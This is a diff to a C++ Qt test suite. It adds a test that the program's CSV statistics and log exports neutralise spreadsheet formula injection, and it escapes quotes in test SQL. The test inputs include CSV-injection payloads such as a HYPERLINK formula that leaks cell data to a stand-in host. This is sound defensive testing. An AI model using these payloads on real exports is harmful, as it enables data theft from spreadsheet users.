@@ -1,3 +1,4 @@
+#include "PythonCheck.h"
 #include "StationFixture.h"
 #include "TestSupport.h"
 #include "XlsxProbe.h"
@@ -100,14 +101,16 @@ class TestStatisticsExportJobs : public QObject
     Q_OBJECT
 
 private:
-    // Five stations in this list order: two of one name, one without readings.
+    // The stations in list order, as (phone, name); by default five: two of one name, one
+    // without readings.
     struct ExportFixture : StationFixture
     {
-        ExportFixture()
+        explicit ExportFixture(const QList<QPair<QString, QString>> &stations = {{kNorth, "Север"},
+                                                                                {kSouth, "Юг"},
+                                                                                {kEmpty, "Пустая"},
+                                                                                {kNorth2, "Север"},
+                                                                                {kMidnight, "Полночь"}})
         {
-            const QList<QPair<QString, QString>> stations{{kNorth, "Север"},  {kSouth, "Юг"},
-                                                          {kEmpty, "Пустая"}, {kNorth2, "Север"},
-                                                          {kMidnight, "Полночь"}};
             QHash<QString, int> order;
             for (const auto &[phone, name] : stations) {
                 Station station = record(phone);
@@ -131,7 +134,7 @@ private:
                            .arg(reading.p1, 0, 'g', 17)
                            .arg(reading.p2, 0, 'g', 17)
                            .arg(reading.p3, 0, 'g', 17)
-                           .arg(phone);
+                           .arg(QString(phone).replace(QLatin1Char('\''), QStringLiteral("''")));
             sql += QStringLiteral("COMMIT;\n");
             QProcess sqlite;
             sqlite.start(QStringLiteral("sqlite3"), {database.path()});
@@ -480,6 +483,66 @@ private slots:
                 QVERIFY2(readAll(expected) == written, qPrintable(name + QString::number(format)));
             }
         }
+    }
+
+    // Stations whose addresses and names a spreadsheet would take for formulas (an imported
+    // list holds any text): no cell of their statistics exports or of the system log's CSV
+    // export is one; an ordinary station's cells stay as they were.
+    void formulaAddressesAndNamesExportAsText()
+    {
+        const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://x/\"&B2,\"x\")");
+        // Addresses of distinct digits: a GSM address is refused when its digits name a stored one.
+        const QList<QPair<QString, QString>> stations{
+            {hyperlink, hyperlink},       {QStringLiteral("@SUM(A3)"), QStringLiteral("@cmd")},
+            {QStringLiteral("\t=4+4"), QStringLiteral("\r=1+1")},
+            {QStringLiteral("+7(900)1234568"), QStringLiteral("-1+2")},
+            {QStringLiteral("-5+6"), QStringLiteral("+A1")},
+            {QStringLiteral("=7"), QStringLiteral("-1+2")},  // a shared name: written with the address
+            {QStringLiteral("+79001234567"), QStringLiteral("Котельная")}};
+        ScopedTimeZone timeZone("UTC");
+        ExportFixture fixture(stations);
+        QStringList filter;
+        for (const auto &[phone, name] : stations) {
+            fixture.seed(phone, {{QDateTime(QDate(2023, 12, 1), QTime(0, 0), Qt::UTC), 1000, 2000, 3000},
+                                 {QDateTime(QDate(2023, 12, 1), QTime(1, 0), Qt::UTC), 1500, 2500, 3500}});
+            fixture.logModel.logMessage(QStringLiteral("alert"), phone, name, QStringLiteral("Авария"));
+            filter.append(phone);
+        }
+        QVERIFY(fixture.run([&](StationsListModel &list) {
+            list.exportStatisticsForDate(fixture.url("readings"), filter, 0, local(12, 2, 0));
+        }));
+        QVERIFY(fixture.run([&](StationsListModel &list) {
+            list.exportConsumption(fixture.url("consumption"), filter, 0, local(11, 30, 0), local(12, 2, 0), true);
+        }));
+        QVERIFY(fixture.run([&](StationsListModel &list) {
+            list.exportAveragePower(fixture.url("power"), filter, 0, local(12, 1, 0), local(12, 1, 0), true, 3600);
+        }));
+        fixture.logModel.drainPending();
+        QCoreApplication::processEvents();
+        QVERIFY(fixture.logModel.saveToFile(fixture.url("log"), 0));
+
+        for (const QString name : {"readings", "consumption", "power", "log"}) {
+            const std::optional<QStringList> formulas = csvFormulaCells(fixture.path(name));
+            QVERIFY2(formulas, qPrintable(name));
+            QVERIFY2(formulas->isEmpty(), qPrintable(name + QStringLiteral(": ") + formulas->join(QStringLiteral(" | "))));
+        }
+        const QByteArray readings = readAll(fixture.path("readings"));
+        QVERIFY(readings.contains("\n\"'=HYPERLINK(\"\"http://x/\"\"&B2,\"\"x\"\")\", "));
+        QVERIFY(readings.contains("\n'-1+2 (+7(900)1234568), "));
+        QVERIFY(readings.contains("\n'-1+2 (=7), "));
+        QVERIFY(readings.contains(QStringLiteral("\nКотельная, \"2023-12-01\", \"1.5\", \"2.5\", \"3.5\", \"7.5\"").toUtf8()));
+        const QByteArray log = readAll(fixture.path("log"));
+        QVERIFY(log.contains(", \"alert\", \"'=HYPERLINK(\"\"http://x/\"\"&B2,\"\"x\"\")\", \"'=HYPERLINK("));
+        QVERIFY(log.contains(", \"alert\", \"'\t=4+4\", \"'\r=1+1\", "));
+        QVERIFY(log.contains(QStringLiteral(", \"alert\", \"+79001234567\", \"Котельная\", \"Авария\",").toUtf8()));
+
+        // The check itself finds what an unguarded file would hold.
+        const QString raw = fixture.path(QStringLiteral("raw"));
+        QFile file(raw);
+        QVERIFY(file.open(QIODevice::WriteOnly));
+        file.write("\"=1+1\", \"@x\", \"\tA\", \"\rB\", \"+A1\", \"-1+2\", \"+79001234567\", \"-0.5\", \"'=1\", text\n");
+        file.close();
+        QCOMPARE(csvFormulaCells(raw).value_or(QStringList()), (QStringList{"=1+1", "@x", "\tA", "\rB", "+A1", "-1+2"}));
     }
 
     // An export the disk refuses leaves the old file as it was, ends with false and says so in
